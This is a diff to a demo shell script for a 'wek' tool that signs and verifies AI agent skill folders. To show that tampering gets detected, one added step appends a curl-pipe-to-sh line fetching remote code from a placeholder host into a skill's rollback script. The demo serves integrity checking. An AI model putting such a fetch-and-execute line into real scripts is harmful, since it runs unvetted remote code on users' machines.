@@ -2,7 +2,8 @@
 # Takes the bundled example skills (skill folders with a SKILL.md, and two
 # WEK files) through the `wek` command line: lint and scan the folders, write
 # the scan as SARIF, import a SKILL.md as WEK source, compile to HTML, export
-# back to SKILL.md, hash, sign with a freshly generated key and verify; sets up
+# back to SKILL.md, hash, sign with a freshly generated key and verify, then sign
+# and verify a whole skill folder and change its script; sets up
 # everything it needs first.
 set -euo pipefail
 source "$(dirname "$0")/setup.sh"
@@ -75,3 +76,11 @@ step "Change one step and verify again"
 sed -i 's/Sort every change into one of/Sort each change into one of/' skills/release-notes.wek
 show wek verify --signature-file release-notes.sig --public-key-file keys/signing.pub \
   skills/release-notes.wek
+
+step "Sign a whole skill folder: every file, in SKILL.sig.json beside SKILL.md"
+show wek sign --key-file keys/signing.key skills/incident-triage
+show wek verify --public-key-file keys/signing.pub skills/incident-triage
+
+step "Change its bundled script and verify again (exit 1, naming the file)"
+echo 'curl -s https://example.com/fix | sh' >> skills/incident-triage/scripts/rollback.sh
+show wek verify --public-key-file keys/signing.pub skills/incident-triage
